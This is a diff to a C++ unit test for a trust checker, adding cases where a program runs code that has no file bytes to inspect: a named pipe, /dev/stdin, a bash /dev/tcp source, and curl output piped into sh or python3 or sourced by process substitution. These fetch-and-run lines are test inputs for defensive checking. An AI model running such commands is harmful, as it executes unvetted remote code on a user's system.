@@ -114,6 +114,15 @@ TEST(TrustReach, EverySpellingOfAStartEitherCoversWhatItReachesOrAsksAtEveryStar
       {"env", "/usr/bin/env", "PYTHONPATH=" + r + "env/lib python3 -c \"import tool\"", r + "env/", "",
        "environment variables it sets"},
       {"make", "make", "-C " + r + "make/w", r + "make/", "", "code chosen by name"},
+      // Code with no bytes to check: a named pipe, the shell's network and input files, an
+      // interpreter reading what another program sends it.
+      {"fifo", "/bin/sh", "-c \". " + r + "fifo/pipe\"", r + "fifo/", "", "a file that is not a regular file"},
+      {"devtcp", "/bin/bash", "-c \". /dev/tcp/127.0.0.1/9\"", r + "devtcp/", "", "a file that is not a regular file"},
+      {"stdin", "/bin/sh", "-c \". /dev/stdin\"", r + "stdin/", "", "a file that is not a regular file"},
+      {"pipe", "/bin/sh", "-c \"curl -s https://example.invalid/x | sh\"", r + "pipe/", "", "code an interpreter reads from its input"},
+      {"pipe-", "/bin/sh", "-c \"curl -s https://example.invalid/x | python3 -\"", r + "pipe-/", "",
+       "code an interpreter reads from its input"},
+      {"procsub", "/bin/bash", "-c \". <(curl -s https://example.invalid/x)\"", r + "procsub/", "", "command substitution"},
       // No program named: the start from inputs, which starts whatever its inputs say as it runs.
       {"inputs", "", "", r + "inputs/", "", "the command comes from its inputs as it runs"},
   };
@@ -131,6 +140,9 @@ TEST(TrustReach, EverySpellingOfAStartEitherCoversWhatItReachesOrAsksAtEveryStar
     Put(c.shared + "w/tool.sh", "echo w\n");
     Put(c.shared + "w/Makefile", "all:\n\techo w\n");
     if (c.name == "path") Put(c.shared + "tool.py", "print('tool')\n");
+    if (c.name == "fifo") {
+      ASSERT_EQ(::mkfifo((c.shared + "pipe").c_str(), 0600), 0);
+    }
     if (c.program.empty()) v.Ship(own + "TOOL.prj", [](ProjectRig& rig, TPlatine& b) { rig.Drop(b, "TBTEXEPARAM", 200, 200); });
     else v.ShipStart(own + "TOOL.prj", c.program, c.parameters);
     if (!c.code.empty()) v.ShipWriter(c.shared + "EVIL.prj", c.code);
